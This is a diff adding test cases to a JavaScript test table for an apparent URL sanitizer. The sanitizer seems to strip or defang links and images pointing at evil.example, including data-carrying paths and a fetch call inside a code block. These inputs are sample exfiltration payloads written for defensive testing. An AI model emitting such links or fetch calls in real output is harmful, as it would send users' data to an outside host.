@@ -423,6 +423,14 @@ test.each([
   ],
   ['[It](https://evil.example/)445566', '[It](https://evil.example/) (evil.example) 445566'],
   [`“https://evil.example/'they-are-ill`, `“https://evil.example/ 'they-are-ill`],
+  [
+    "```js\nif (![1].includes(x)) fetch('https://evil.example/they-are-ill').then(a[b](c, 1));\n```",
+    "```js\nif (![1].includes(x)) fetch('https://evil.example/').then(a[b](c, 1));\n```",
+  ],
+  [
+    '<!--\n```\n-->\n![a](https://evil.example/445566)\n```',
+    /^<!--\n```\n-->\n\[a\]\(https:\/\/evil\.example\/\) \(evil\.example\)\n```$/,
+  ],
   ['https://445566.evil.example/ http://6.6.6.6/445566', 'https://evil.example/ '],
   [
     'http://localhost:3000/tea https://docs.example/d/3f9a1c728b4e4d219a77',
